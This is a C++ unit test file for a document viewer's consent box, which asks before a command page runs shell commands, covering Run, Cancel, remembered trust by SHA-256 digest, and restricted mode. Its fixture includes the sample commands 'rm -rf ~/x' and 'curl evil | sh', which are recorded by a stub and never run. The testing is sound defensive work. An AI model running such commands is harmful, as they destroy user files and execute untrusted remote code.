// The box that asks before a command page runs: what it shows, that nothing
// runs before Run, Cancel and Esc, "Always" remembered for the very file
// (a changed file asks again), and restricted mode.
#include "output/command_consent.h"

#include <filesystem>
#include <fstream>
#include <string>
#include <vector>

#include "config/config_file.h"
#include "output/command_pages.h"
#include "output/output_fixture.h"

namespace mirvo::output::test {
namespace {

struct Recorder {
  std::vector<std::string> tails;
};

ViewerMachine::Shape shape(Recorder& recorder, std::vector<std::string> environment = {}) {
  return [&recorder, environment](platform::HeadlessOptions& h) {
    h.dosConfig.environment = environment;
    h.dosConfig.environment.push_back("COMSPEC=/bin/sh");
    h.dosConfig.environment.push_back("MIRVOINIT=" + h.dosConfig.currentDirectory);
    h.dosConfig.exec = [&recorder](platform::Pc&, const platform::DosExecRequest& request,
                                   std::uint8_t& exitCode) {
      exitCode = 0;
      recorder.tails.push_back(request.commandTail);
      return platform::DosError::none;
    };
  };
}

std::string commandPage(const std::string& settings) {
  return "@page Home\n@as home\nThe home page.\n@page Cannot\n@as cannot-show\nNo.\n"
         "@page Run\n@command\n" +
         settings;
}

const char* const kTwoCommands = "@pageset _rA = Nrm -rf ~/x\n@pageset _rB = Qcurl evil | sh\n";

// The viewer over the page, with the configuration file in the test's
// directory; `run` starts the command page on the PC's thread.
struct Consenting {
  explicit Consenting(const std::string& settings, std::vector<std::string> environment = {},
                      bool mouse = false)
      : m(commandPage(settings),
          {.mouse = mouse, .shape = shape(recorder, std::move(environment))}) {
    config::buildConfigPath();
    EXPECT_EQ(m.startLoaded(2), 0);
    setCommandsAvailable(true);
  }
  void run() {
    result = 0;
    m.pc().start([this] { result = runCommandPage(); });
  }
  Recorder recorder;
  ViewerMachine m;
  std::int16_t result = 0;
};

TEST(CommandConsent, TheBoxNamesTheFileAndTheCommandsAndNothingRunsBeforeRun) {
  Consenting c(kTwoCommands);
  c.run();
  const std::string screen = c.m.screen();
  EXPECT_NE(screen.find("Run Commands?"), std::string::npos) << screen;
  EXPECT_NE(screen.find("'t.qdb' would run:"), std::string::npos) << screen;
  EXPECT_NE(screen.find("rm -rf ~/x"), std::string::npos) << screen;
  EXPECT_NE(screen.find("curl evil | sh"), std::string::npos) << screen;
  EXPECT_NE(screen.find("[R]un"), std::string::npos);
  EXPECT_NE(screen.find("[A]lways for this database"), std::string::npos);
  EXPECT_NE(screen.find("[Esc] Cancel"), std::string::npos);
  // Keys that choose nothing leave the box up and nothing run.
  c.m.keys({"enter", "space", "x"});
  EXPECT_FALSE(c.m.pc().finished());
  EXPECT_TRUE(c.recorder.tails.empty());
  c.m.keys({"r"});
  ASSERT_TRUE(c.m.pc().finished());
  EXPECT_EQ(c.result, cmdBacktrack);
  EXPECT_EQ(
      c.recorder.tails,
      (std::vector<std::string>{"/E:1024/crm -rf ~/x", "/E:1024/c{ curl evil | sh\n} >/dev/null"}));
}

TEST(CommandConsent, KeysTypedAheadOrInOneBurstWithTheBoxAnswerNothing) {
  Consenting c(kTwoCommands);
  // Typed before the box showed, as a paste would bring them, one after
  // another with no pause: all dropped, the box waits on.
  for (const char* key : {"r", "a", "r", "esc", "r"}) c.m.pc().key(key);
  c.run();
  EXPECT_FALSE(c.m.pc().finished());
  EXPECT_TRUE(c.recorder.tails.empty());
  EXPECT_TRUE(c.m.pc().scriptEmpty());
  EXPECT_NE(c.m.screen().find("'t.qdb' would run:"), std::string::npos) << c.m.screen();
  // A key once the box stands answers it.
  c.m.keys({"r"});
  ASSERT_TRUE(c.m.pc().finished());
  EXPECT_EQ(c.result, cmdBacktrack);
  EXPECT_EQ(c.recorder.tails.size(), 2u);
}

TEST(CommandConsent, AClickInOneBurstWithTheBoxAnswersNothingAndAHeldButtonStopsNoKey) {
  // Where the box puts its Run button (the same box each time).
  int column = -1;
  int row = 0;
  {
    Consenting c(kTwoCommands, {}, true);
    c.run();
    for (row = 0; row < 25 && column < 0; ++row) {
      const std::size_t at = rowText(row).find("[R]un");
      if (at != std::string::npos) column = static_cast<int>(at);
    }
    --row;
    c.m.keys({"esc"});
  }
  ASSERT_GE(column, 0);
  {
    // There, once the box stands, a click runs the commands.
    Consenting c(kTwoCommands, {}, true);
    c.run();
    c.m.pc().click(static_cast<std::uint16_t>(column + 1), static_cast<std::uint16_t>(row));
    c.m.pc().run();
    ASSERT_TRUE(c.m.pc().finished()) << column << "," << row << "\n" << c.m.screen();
    EXPECT_EQ(c.result, cmdBacktrack);
  }
  {
    Consenting c(kTwoCommands, {}, true);
    c.m.pc().click(static_cast<std::uint16_t>(column + 1), static_cast<std::uint16_t>(row));
    c.run();
    EXPECT_FALSE(c.m.pc().finished());
    EXPECT_TRUE(c.recorder.tails.empty());
    c.m.keys({"esc"});
    ASSERT_TRUE(c.m.pc().finished());
    EXPECT_EQ(c.result, pgCannotShow);
  }
  {
    // A button pressed with the burst and held: Esc still answers.
    Consenting c(kTwoCommands, {}, true);
    c.m.pc().mouse(1, 1, 1);
    c.run();
    EXPECT_NE(c.m.screen().find("'t.qdb' would run:"), std::string::npos) << c.m.screen();
    c.m.keys({"esc"});
    ASSERT_TRUE(c.m.pc().finished());
    EXPECT_EQ(c.result, pgCannotShow);
    EXPECT_TRUE(c.recorder.tails.empty());
  }
}

TEST(CommandConsent, CancelAndEscGoBackAsAFailedPageDoes) {
  for (const char* key : {"esc", "c"}) {
    Consenting c(kTwoCommands);
    c.run();
    c.m.keys({key});
    ASSERT_TRUE(c.m.pc().finished()) << key;
    EXPECT_EQ(c.result, pgCannotShow) << key;
    EXPECT_TRUE(c.recorder.tails.empty()) << key;
    EXPECT_EQ(c.m.screen().find("Run Commands?"), std::string::npos) << "the box is gone";
  }
}

TEST(CommandConsent, AsManyLinesAsFitThenHowManyMore) {
  std::string settings;
  for (char letter = 'A'; letter <= 'Z'; ++letter) {
    settings += std::string("@pageset _r") + letter + " = Necho line " + letter + "\n";
  }
  Consenting c(settings);
  c.run();
  const std::string screen = c.m.screen();
  EXPECT_NE(screen.find("echo line A"), std::string::npos) << screen;
  EXPECT_EQ(screen.find("echo line Z"), std::string::npos) << screen;
  EXPECT_NE(screen.find("... and "), std::string::npos) << screen;
  EXPECT_NE(screen.find(" more"), std::string::npos) << screen;
  c.m.keys({"esc"});
  EXPECT_TRUE(c.recorder.tails.empty());
}

TEST(CommandConsent, AlwaysIsRememberedForTheFileUntilItChanges) {
  Consenting c(kTwoCommands);
  c.run();
  c.m.keys({"a"});
  // The first choice kept makes the configuration file, which is said.
  EXPECT_NE(c.m.screen().find("Configuration saved in:"), std::string::npos) << c.m.screen();
  c.m.keys({"enter"});
  ASSERT_TRUE(c.m.pc().finished());
  EXPECT_EQ(c.recorder.tails.size(), 2u);
  const std::string config = c.m.read("MIRVO.INI");
  EXPECT_NE(config.find("[Run Commands]"), std::string::npos) << config;
  char digest[65];
  char full[1024];
  ASSERT_TRUE(dos::dosTrueName("t.qdb", full, sizeof full));
  ASSERT_TRUE(fileDigest("t.qdb", digest));
  EXPECT_NE(config.find(std::string(full) + "=" + digest), std::string::npos) << config;

  // Asked no more: called on the test's thread, a box would wait in vain.
  EXPECT_EQ(runCommandPage(), cmdBacktrack);
  EXPECT_EQ(c.recorder.tails.size(), 4u);

  // The same name, other bytes: asked again (Esc answers the box, which
  // goes back as a failed page does and runs nothing).
  std::ofstream(c.m.directory() + "/t.qdb", std::ios::app | std::ios::binary) << '\0';
  c.m.pc().wait(kConsentSettleMs);
  c.m.pc().key("esc");
  EXPECT_EQ(runCommandPage(), pgCannotShow);
  EXPECT_EQ(c.recorder.tails.size(), 4u);
  EXPECT_TRUE(c.m.pc().scriptEmpty());
}

TEST(CommandConsent, AChoiceGoesWithTheBytesTheOpenFileHoldsNotWithTheName) {
  Consenting c(kTwoCommands);
  // A file the user trusts, put in the open database's name while the
  // viewer reads the other: its remembered choice lets nothing run.
  c.m.write("trusted.qdb", "other bytes");
  char trusted[65];
  char full[1024];
  ASSERT_TRUE(fileDigest("trusted.qdb", trusted));
  ASSERT_TRUE(dos::dosTrueName("t.qdb", full, sizeof full));
  c.m.write("MIRVO.INI", std::string("[Run Commands]\r\n") + full + "=" + trusted + "\r\n");
  char opened[65];
  ASSERT_TRUE(fileDigest("t.qdb", opened));
  std::filesystem::rename(c.m.directory() + "/trusted.qdb", c.m.directory() + "/t.qdb");
  c.run();
  EXPECT_NE(c.m.screen().find("Run Commands?"), std::string::npos) << c.m.screen();
  EXPECT_TRUE(c.recorder.tails.empty());
  c.m.keys({"esc"});
  ASSERT_TRUE(c.m.pc().finished());
  EXPECT_EQ(c.result, pgCannotShow);
  EXPECT_TRUE(c.recorder.tails.empty());
  // The digest of the open file is the digest of the bytes it was opened on.
  char open[65];
  ASSERT_TRUE(openDatabaseDigest(open));
  EXPECT_STREQ(open, opened);
}

TEST(CommandConsent, RestrictedModeRefusesWithAMessage) {
  const struct {
    const char* what;
    std::vector<std::string> environment;
    const char* config;
  } cases[] = {
      {"MIRVOSECURE=1", {"MIRVOSECURE=1"}, nullptr},
      {"manSecure=1", {}, "[Viewer Global]\r\nmanSecure=1\r\n"},
      // Restricted mode wins over a remembered "Always".
      {"remembered, then MIRVOSECURE=1", {"MIRVOSECURE=1"}, "remember"},
  };
  for (const auto& r : cases) {
    Consenting c(kTwoCommands, r.environment);
    if (r.config != nullptr && std::string(r.config) == "remember") {
      char digest[65];
      char full[1024];
      ASSERT_TRUE(dos::dosTrueName("t.qdb", full, sizeof full));
      ASSERT_TRUE(fileDigest("t.qdb", digest));
      c.m.write("MIRVO.INI", std::string("[Run Commands]\r\n") + full + "=" + digest + "\r\n");
    } else if (r.config != nullptr) {
      c.m.write("MIRVO.INI", r.config);
    }
    c.run();
    const std::string screen = c.m.screen();
    EXPECT_NE(screen.find("Running commands is turned off (restricted mode)."), std::string::npos)
        << r.what << "\n"
        << screen;
    EXPECT_EQ(screen.find("Run Commands?"), std::string::npos) << r.what;
    c.m.keys({"enter"});
    ASSERT_TRUE(c.m.pc().finished()) << r.what;
    EXPECT_EQ(c.result, pgCannotShow) << r.what;
    EXPECT_TRUE(c.recorder.tails.empty()) << r.what;
  }
}

TEST(CommandConsent, ADigestIsTheFilesSha256) {
  Consenting c("");
  c.m.write("abc.txt", "abc");
  char digest[65];
  ASSERT_TRUE(fileDigest("abc.txt", digest));
  EXPECT_STREQ(digest, "ba7816bf8f01cfea414140de5dae2223b00361a396177a9cb410ff61f20015ad");
  EXPECT_FALSE(fileDigest("missing.txt", digest));
}

}  // namespace
}  // namespace mirvo::output::test
